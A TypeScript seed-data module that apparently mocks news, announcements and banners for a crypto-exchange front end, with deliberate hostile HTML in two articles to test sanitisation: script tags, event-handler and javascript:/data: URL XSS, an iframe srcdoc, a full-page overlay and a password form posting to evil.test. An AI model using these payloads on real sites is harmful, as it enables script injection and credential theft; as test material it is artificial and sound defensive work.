/** Announcements (column 100), industry news (column 200) and the news banner. */
import type { NewsRecord } from '../api-types';
import { config } from '../config';

export function reset(): void {}

/** A seeded article: every field of the record present. */
export type Article = Required<Pick<NewsRecord, 'column_name' | 'a_abstract' | 'a_time' | 'a_author' | 'a_img_file' | 'a_content'>> & {
  id: number;
  column_id: number;
  a_title: string;
  a_count: number;
};

export interface BannerRecord {
  id: number;
  title: string;
  img: string;
  url: string;
}

function picture(label: string, colour: string): string {
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="240" height="160"><rect width="100%" height="100%" fill="${colour}"/><text x="20" y="90" font-size="28" fill="#fff">${label}</text></svg>`;
  return `data:image/svg+xml;base64,${Buffer.from(svg).toString('base64')}`;
}

function day(n: number): string {
  const d = new Date(Date.UTC(2024, 5, 1 + n, 2 + (n % 8), (n * 7) % 60, 0));
  const p = (x: number) => String(x).padStart(2, '0');
  return `${d.getUTCFullYear()}-${p(d.getUTCMonth() + 1)}-${p(d.getUTCDate())} ${p(d.getUTCHours())}:${p(d.getUTCMinutes())}:00`;
}

const ANNOUNCEMENT_TITLES = [
  'Kelvara网关于上线KX交易对的公告',
  '关于系统升级维护的公告',
  'Kelvara网C2C交易规则调整公告',
  '关于调整提现手续费的公告',
  '杠杆交易风险提示',
];

const NEWS_TITLES = ['比特币价格再创新高', '以太坊网络升级完成', '数字资产行业周报', '区块链技术应用观察'];

/** An article body that tries every trick: none of it may run or escape the page. */
export const HOSTILE_HTML =
  '<p>正文开始</p><script>window.__pwned="script"</script>' +
  '<img src="x" onerror="window.__pwned=\'img\'">' +
  '<a href="javascript:window.__pwned=\'js\'">坏链接一</a>' +
  '<a href="data:text/html,<script>parent.__pwned=1</script>">坏链接二</a>' +
  '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>' +
  '<svg onload="window.__pwned=\'svg\'"><script>window.__pwned="svg-script"</script></svg>' +
  '<form action="https://evil.test/"><input name="pwd"><button>提交</button></form>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">遮罩</div>' +
  '<p onclick="window.__pwned=\'click\'">可点的段落</p>' +
  '<a href="https://www.kelvara.test/safe">安全链接</a><p>正文结束</p>';

/** Ids of the articles with hostile HTML: an announcement served first (listed last) and an industry article. */
export const HOSTILE_NOTICE_ID = 1000;
export const HOSTILE_NEWS_ID = 2000;

function buildNews(): Article[] {
  const out: Article[] = [];
  out.push({
    id: HOSTILE_NOTICE_ID,
    column_id: 100,
    column_name: '平台公告',
    a_title: '<b>系统</b>通知<img src=x onerror="window.__pwned=\'title\'">',
    a_abstract: '一篇带有不安全标记的公告。',
    a_time: day(8),
    a_author: 'Kelvara网',
    a_count: 12,
    a_img_file: '',
    a_content: HOSTILE_HTML,
  });
  ANNOUNCEMENT_TITLES.forEach((title, i) => {
    out.push({
      id: 1001 + i,
      column_id: 100,
      column_name: '平台公告',
      a_title: title,
      a_abstract: `${title}：详情请见正文。`,
      a_time: day(20 - i),
      a_author: 'Kelvara网',
      a_count: 1200 - i * 97,
      a_img_file: '',
      a_content: `<h3>${title}</h3><p>尊敬的用户：</p><p>${title}，感谢您的支持。</p><p><a href="https://www.kelvara.test/notice/${1001 + i}">查看原文</a></p>`,
    });
  });
  out.push({
    id: HOSTILE_NEWS_ID,
    column_id: 200,
    column_name: '行业资讯',
    a_title: '行业观察<script>window.__pwned="title"</script>',
    a_abstract: '一篇带有不安全标记的资讯。',
    a_time: day(6),
    a_author: '资讯中心',
    a_count: 5,
    a_img_file: 'javascript:window.__pwned=1',
    a_content: HOSTILE_HTML,
  });
  NEWS_TITLES.forEach((title, i) => {
    out.push({
      id: 2001 + i,
      column_id: 200,
      column_name: '行业资讯',
      a_title: title,
      a_abstract: `${title}，市场持续关注。`,
      a_time: day(18 - i),
      a_author: '资讯中心',
      a_count: 860 - i * 45,
      a_img_file: picture(`NEWS ${i + 1}`, ['#3a6fd8', '#d8853a', '#3ab08a', '#8a3ad8'][i]!),
      a_content: `<h3>${title}</h3><p>${title}。</p><ul><li>要点一</li><li>要点二</li></ul>`,
    });
  });
  return out;
}

const NEWS = buildNews();

/** The seeded articles, column 100 then 200. */
export function allNews(): readonly Article[] {
  return NEWS;
}

/** The articles of a column, in their order. */
export function columnNews(column: number): Article[] {
  return NEWS.filter((n) => n.column_id === column);
}

export function article(id: string): Article | undefined {
  return NEWS.find((x) => String(x.id) === id);
}

/** The banner of the web site: seven pictures linking into the site. */
export function banners(): BannerRecord[] {
  return Array.from({ length: 7 }, (_, i) => ({
    id: 3001 + i,
    title: `Banner ${i + 1}`,
    img: picture(`BANNER ${i + 1}`, '#1d2440'),
    url: `${config().webOrigin}/#/banner/${3001 + i}`,
  }));
}

